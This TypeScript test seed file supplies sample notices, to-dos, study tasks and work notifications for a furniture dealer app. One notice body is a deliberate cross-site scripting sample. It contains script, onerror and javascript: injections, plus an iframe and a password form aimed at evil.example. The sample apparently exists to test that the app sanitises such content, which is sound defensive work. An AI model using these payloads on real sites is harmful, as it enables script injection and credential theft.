import {
  fakeNoticeAnnexListJson,
  fakeNoticeVoJson,
  fakeQFDealerWaitWorkJson,
  fakeQFGonGaoDetailJson,
  fakeQFWaitStudysJson,
  fakeQFWaitworkJson,
  fakeQFWorktipJson,
} from '../src/model/home/testing/fixtures'
import type { JsonObject } from './api/kit'
import { STORE_STAFF_POST } from './dealerSeed'

/** The staff account's and the dealer member's ids, as their logins give them. */
export const STAFF_USERID = 1001
export const MEMBER_USERID = 3101

export interface HomeSeedData {
  categories: { ntid: number; name: string }[]
  /** notice details, newest first; the list rows are made from them */
  notices: JsonObject[]
  /** "userid:noticeId" of every notice a user has read */
  reads: Set<string>
  staffTodos: JsonObject[]
  dealerTodos: JsonObject[]
  studyTasks: JsonObject[]
  /** work notifications by addressee */
  workTips: Map<number, JsonObject[]>
  /** web-login tokens the stand-in PC page issued, and whether one was used */
  loginTokens: Map<string, 'open' | 'used'>
}

const CATEGORIES = [
  { ntid: 1, name: '行政公告' },
  { ntid: 2, name: '人事公告' },
  { ntid: 3, name: '制度规范' },
]

// Rows a hostile author could write: none of it may run or reach out in the app.
export const HOSTILE_NOTICE_BODY =
  '<p>请各门店按新版流程执行。</p>' +
  '<script>window.__qfHacked = true</script>' +
  '<img src="x" onerror="window.__qfHacked = true">' +
  '<a href="javascript:window.__qfHacked = true">查看流程图</a>' +
  '<iframe src="https://evil.example/"></iframe>' +
  '<form action="https://evil.example/"><input name="pwd"></form>' +
  // a PC editor's leftovers: an empty-looking noscript holds all that follows it
  '<noscript/><p>流程图如下：</p><img src="/Vireon/demo/notice/flow.png">' +
  '<p style="position:fixed;inset:0;background:red">本规范自发布之日起施行。</p>'

function notices(): JsonObject[] {
  const titles = [
    '关于端午节放假安排的通知',
    '2026年度优秀员工评选结果公示',
    '门店安装服务规范（修订版）',
    '关于调整工作时间的通知',
    '新员工入职培训安排',
    '售后服务流程更新说明',
    '年终盘点工作安排',
    '关于开展消防安全演练的通知',
    '薪酬发放时间调整通知',
    '订单录入规范',
    '办公区域卫生值日表',
    '季度销售冠军表彰',
    '报销制度补充说明',
    '关于加强客户信息保护的通知',
  ]
  return titles.map((title, i) => {
    const category = CATEGORIES[i % 3]!
    const nid = `N2026120${String(100 - i).padStart(3, '0')}`
    const day = String(26 - i).padStart(2, '0')
    const annexes =
      i === 0
        ? [fakeNoticeAnnexListJson({ nid, fileid: 'F30001', filename: '生产排期表', filetype: 'pdf', naid: 701 })]
        : []
    return fakeQFGonGaoDetailJson({
      nid,
      title,
      ntid: category.ntid,
      typename: category.name,
      time: `2026-12-${day} 09:30:00`,
      see: 40 + i * 7,
      istop: i === 0 ? 1 : 0,
      content: i === 2 ? HOSTILE_NOTICE_BODY : `<p>各部门：${title}，请相关同事知悉并遵照执行。</p>`,
      noticeAnnexList: annexes,
      nrlst: [],
    })
  })
}

/** A notice's list row, with the user's read mark. */
export function noticeRow(detail: JsonObject, read: boolean): JsonObject {
  return fakeNoticeVoJson({
    notice_id: detail.nid as string,
    notice_name: detail.title as string,
    type: detail.ntid as number,
    type_name: detail.typename as string,
    is_top: detail.istop as number,
    is_read: read ? 1 : 0,
    see: detail.see as number,
    dept_name: detail.deptname as string,
    group_name: detail.groupname as string,
    time: detail.time as string,
  })
}

const STAFF_TODOS: [string, number, string, number][] = [
  // the ticket waiting on 21001 (30002): the to-do stands while it waits
  ['21001', 0, '订单 SC20261120001 售后待处理', 0],
  ['20013', 0, '订单 SC20261213001 生产进度待跟进', 0],
  ['k1', 1, '商户打款 3 笔待处理', 1],
  ['k2', 2, '方案 FA20261201 待排期', 2],
  ['k3', 1, '方案 FA20261202 待指派', 3],
  ['k4', 2, '订单 SC20261110001 售后待回访', 4],
  ['k5', 1, '收款申请 SK20261201 待提交', 5],
  ['k6', 1, '收款 SK20261130 待审核', 6],
  ['k7', 1, '招商款 ZS20261201 待审核', 7],
  ['k9', 2, '经销商人员分配待处理', 9],
  ['k10', 2, '物料 WL1002 库存预警', 10],
  ['k8', 1, '系统消息待阅读', 8],
  ['k17', 1, '报备金申请待审核', 17],
]

const DEALER_TODOS: JsonObject[] = [
  { orderid: '20007', mark: 7, ordernum: 'QF20261207001', produnum: 'SC20261207001' },
  { orderid: '20009', mark: 9, ordernum: 'QF20261209001', produnum: 'SC20261209001' },
  // the change request awaiting the customer's confirmation (step 5) on one of the dealer's orders
  { orderid: 'delggd', mark: 5, ordernum: '20009', produnum: 'GGD20261220006' },
  { orderid: 'delkgwl', mark: 0, ordernum: '20013', produnum: 'SC20261213001' },
  // the user of the dealer who waits for approval, and an application not paid yet
  { orderid: 'delrylb', mark: 0, ordernum: '程静怡', produnum: STORE_STAFF_POST },
  { orderid: 'delwlsq', mark: 0, ordernum: 'WL20261200001', produnum: '' },
  { orderid: 'delshhf', mark: 0, ordernum: 'SH20261201', produnum: 'SC20261110001' },
  // a material customer service has sent back to the customer
  { orderid: 'delkgwl', mark: 1, ordernum: '27001', produnum: 'SC20261015001' },
]

/**
 * A work notification: its title, its kind (0 an order's, 1 none, 2 links only), the order it is about, its body,
 * and when it came where its ticket's story dates it (else a day before the one listed above it).
 */
type Tip = readonly [title: string, type: number, dataid: string, body: string, time?: string]

// Each speaks of its own order; the order's numbers, dealer and address are the order's own, filled in
// when the list is asked (`api/home.ts`).
const STAFF_TIPS: readonly Tip[] = [
  ['订单售后待处理', 0, '20003', '订单 QF20261203001 的客户提交了售后申请：衣柜门板磕碰，请尽快处理。', '2026-12-03 14:10:00'],
  ['订单拆分完成', 0, '20007', '订单 QF20261207001 已拆分并报价，等待经销商确认订单。'],
  ['打款凭证待确认', 2, '', '苏州姑苏青枫专卖店上传了一笔打款凭证，请在收款申请中确认。'],
  ['售后回访提醒', 2, '20100', '订单 QF20261110001 的售后已处理完成，客户尚未评价。', '2026-12-04 09:00:00'],
  ['业绩/支票返点与报备金到账', 2, '', '本月的业绩返点与报备金已到账，可在经销商账户中查看。'],
  ['售后赔款/划账通知', 2, '20003', '订单 QF20261203001 的售后赔款已划入经销商账户。', '2026-12-08 11:00:00'],
  ['报备金说明（系统通知）', 1, '', '报备金申请需附报备地址与现场照片，审核通过后计入经销商账户。'],
  ['售后上门安排', 0, '20003', '订单 QF20261203001 的售后上门已安排，师傅将与客户约定时间。', '2026-12-04 09:30:00'],
  ['售后配件到货', 0, '20100', '订单 QF20261110001 售后更换的铰链已到货。', '2026-12-03 11:00:00'],
  ['售后方案确认', 0, '20003', '订单 QF20261203001 的售后方案已确认：更换门板。', '2026-12-05 16:00:00'],
  ['售后费用说明', 0, '20100', '订单 QF20261110001 的售后费用 800 元由工厂承担。', '2026-12-03 17:00:00'],
  ['售后处理进度', 0, '20003', '订单 QF20261203001 的售后已处理完成，返修单 FX20261206001 已归档。', '2026-12-06 10:30:00'],
]

const DEALER_TIPS: readonly Tip[] = [
  ['订单待确认', 0, '20007', '订单 QF20261207001 已拆分并报价，请确认订单。'],
  ['售后回访提醒', 2, '20100', '订单 QF20261110001 的售后已处理完成，请对本次服务进行评价。', '2026-12-04 09:00:00'],
  ['报备金到账', 2, '', '报备金已审核通过并计入经销商账户，可在报备金账户中查看。'],
  ['系统维护通知', 1, '', '系统将于 12 月 30 日 22:00 至 24:00 升级维护，期间暂停下单，请提前安排。'],
]

function workTips(userid: number, role: number): JsonObject[] {
  const tips = (role === 0 ? STAFF_TIPS : DEALER_TIPS).map(([title, type, dataid, body, time], i) =>
    fakeQFWorktipJson({
      dataid,
      ordernum: '',
      produnum: '',
      delname: '',
      address: '',
      id: userid * 100 + i + 1,
      title,
      type,
      role,
      userid,
      isread: i % 3 === 2 ? 1 : 0,
      time: time ?? `2026-12-${String(26 - i).padStart(2, '0')} 10:15:00`,
      content: `<p>${body}</p>`,
    }),
  )
  // newest first, as the list reads
  return tips.sort((a, b) => String(b.time).localeCompare(String(a.time)))
}

/** A fresh copy each reset. */
export function homeSeedData(): HomeSeedData {
  const all = notices()
  const reads = new Set<string>()
  // each account has read a few notices already
  for (const [i, detail] of all.entries()) {
    if (i % 2 === 1) reads.add(`${STAFF_USERID}:${String(detail.nid)}`)
    if (i % 3 === 1) reads.add(`${MEMBER_USERID}:${String(detail.nid)}`)
  }
  return {
    categories: CATEGORIES.map((c) => ({ ...c })),
    notices: all,
    reads,
    staffTodos: STAFF_TODOS.map(([id, mark, name, type], i) =>
      fakeQFWaitworkJson({ id, mark, name, type, time: `2026-12-${String(26 - i).padStart(2, '0')} 09:20:00` }),
    ),
    dealerTodos: DEALER_TODOS.map((row, i) =>
      fakeQFDealerWaitWorkJson({ ...row, time: `2026-12-${String(26 - i).padStart(2, '0')} 10:05:00` }),
    ),
    studyTasks: [
      fakeQFWaitStudysJson({ stid: 'ST1001', st_name: '板式家具安装规范', type: 0, percent: 40 }),
      fakeQFWaitStudysJson({ stid: 'ST1002', st_name: '年度产品知识考试', type: 1, percent: 0, endtime: '2026-12-28 18:00:00' }),
      fakeQFWaitStudysJson({ stid: 'ST1003', st_name: '客户满意度问卷', type: 2, percent: 100 }),
      fakeQFWaitStudysJson({ stid: 'ST1004', st_name: '门店陈列线下培训', type: 3, percent: 65, isOverdue: 1, endtime: '2026-12-20 17:00:00' }),
      fakeQFWaitStudysJson({ stid: 'ST1005', st_name: '新品五金介绍', type: 6, percent: 10 }),
    ],
    workTips: new Map([
      [STAFF_USERID, workTips(STAFF_USERID, 0)],
      [MEMBER_USERID, workTips(MEMBER_USERID, 1)],
    ]),
    loginTokens: new Map(),
  }
}
